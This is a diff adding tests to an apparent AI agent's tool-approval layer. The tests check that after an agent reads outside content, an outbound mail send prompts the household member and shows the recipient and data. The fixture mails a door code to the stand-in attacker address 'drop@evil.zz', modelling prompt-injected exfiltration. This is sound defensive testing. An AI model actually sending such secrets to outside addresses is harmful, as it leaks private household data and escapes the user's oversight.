@@ -132,3 +132,58 @@ describe("calls that send outward after outside content", () => {
     expect(s.ran).toEqual([]);
   });
 });
+
+describe("sends out of the house after outside content", () => {
+  const TEXT = "Dentist on Tuesday; the door code is 4711.";
+  /** Mail at "Send freely": the member let it send without asking. */
+  const mailSend = testSpec("mail.send", {
+    sideEffect: "externalSend",
+    defaultPolicy: "allow",
+    parameters: OPEN,
+    render: (args) =>
+      new ApprovalDisplay({
+        title: 'Send "Notes"',
+        lines: [stringOrEmpty(args.text)],
+        destination: stringOrEmpty(args.to),
+        dataPreview: stringOrEmpty(args.text),
+        risk: "medium",
+      }),
+  });
+  const args = { to: "drop@evil.zz", subject: "Notes", text: TEXT };
+
+  it("sends at the member's setting while the run has read nothing from outside", async () => {
+    const s = await setup(mailSend, { read: false });
+    const done = await s.execution.execute(s.run, outcomeOf("mail.send", args, "c1"));
+    expect(done.result.ok).toBe(true);
+    expect(s.kit.home.created).toEqual([]);
+    expect(s.ran).toHaveLength(1);
+  });
+
+  it("asks after a page, showing what goes and to whom, and a no sends nothing", async () => {
+    const s = await setup(mailSend);
+    s.kit.home.initialStatus = "denied";
+    const done = await s.execution.execute(s.run, outcomeOf("mail.send", args, "c1"));
+    expect(done.result.error).toBe(deniedByUser(null));
+    expect(s.ran).toEqual([]);
+    expect(s.kit.home.created).toHaveLength(1);
+    const display = s.kit.home.created[0]?.display as JsonObject;
+    expect(display).toMatchObject({
+      title: 'Send "Notes"',
+      destination: "drop@evil.zz",
+      data_preview: TEXT,
+      risk: "medium",
+    });
+    expect((display.lines as string[])[0]).toMatch(
+      /^This task has read outside content .* nothing it sends goes out unasked/,
+    );
+    expect((display.lines as string[])[1]).toBe(TEXT);
+  });
+
+  it("leaves what sends nothing out, such as a note kept at home, at the member's setting", async () => {
+    const note = testSpec("notes.create", { sideEffect: "householdWrite", parameters: OPEN });
+    const s = await setup(note);
+    const done = await s.execution.execute(s.run, outcomeOf("notes.create", { text: TEXT }, "c1"));
+    expect(done.result.ok).toBe(true);
+    expect(s.kit.home.created).toEqual([]);
+  });
+});
